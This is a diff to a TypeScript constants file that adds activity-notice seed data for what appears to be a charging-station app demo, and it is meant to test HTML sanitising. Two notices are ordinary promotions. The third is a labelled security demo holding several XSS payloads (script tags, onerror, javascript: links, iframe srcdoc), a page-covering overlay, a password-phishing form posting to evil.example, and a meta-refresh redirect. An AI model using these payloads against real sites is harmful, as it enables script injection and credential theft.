@@ -82,3 +82,40 @@ export const HOME_PRODUCTS = [
 /** Demo site position (the main site) and the service phone. */
 export const DEMO_POSITION = { lon: 116.404, lat: 39.915 } as const;
 export const SERVICE_PHONE = '400-800-6688';
+
+/**
+ * The activity notices: rich content with pictures from the sandbox's own origin, and one
+ * whose markup is hostile (scripts, handlers, script addresses, a page-covering style, a
+ * form that asks for the password), so that the console and the app show it made harmless.
+ */
+export const ACTIVITY_NOTICES = [
+  {
+    name: '春季充值返现',
+    image: 'advert-notice-1.svg',
+    comment:
+      '<h3>春季充值返现</h3><p><img src="/media/adverts/notice-photo-1.svg" alt="充值返现活动海报"></p>' +
+      '<p>活动期间单笔充值满<strong>100元</strong>返<strong>10元</strong>，返现次日到账。</p>' +
+      '<ul><li>活动时间：3月1日至3月31日</li><li>每位用户限参加三次</li></ul>' +
+      '<p>详情请见 <a href="https://example.com/zuvio/spring">活动规则</a>。</p>',
+  },
+  {
+    name: '新站点开业',
+    image: 'advert-notice-2.svg',
+    comment:
+      '<h3>通州万达驿站开业</h3><p><img src="/media/adverts/notice-photo-2.svg" alt="新站点外景"></p>' +
+      '<p>开业首周充电电费<em>八折</em>，欢迎就近使用。</p>',
+  },
+  {
+    name: '安全演示：恶意内容',
+    image: 'advert-notice-3.svg',
+    comment:
+      '<h3>安全演示</h3><p>这条通知的原始内容带有恶意代码，应用显示前会把它们去掉。</p>' +
+      '<img src="x" onerror="alert(\'xss\')"><script>alert(\'xss\')</script>' +
+      '<p><a href="javascript:alert(\'xss\')">点我领取红包</a></p>' +
+      '<style>body{display:none}</style>' +
+      '<div style="position:fixed;top:0;left:0;width:100%;height:100%;z-index:99999;background:url(http://evil.example/steal.png)">页面已被遮罩</div>' +
+      '<form action="http://evil.example/phish" method="post"><input name="pwd" placeholder="请输入登录密码"><button>提交</button></form>' +
+      '<iframe srcdoc="&lt;script&gt;parent.alert(1)&lt;/script&gt;"></iframe>' +
+      '<svg><script>alert(\'xss\')</script></svg><meta http-equiv="refresh" content="0;url=http://evil.example/">',
+  },
+] as const;
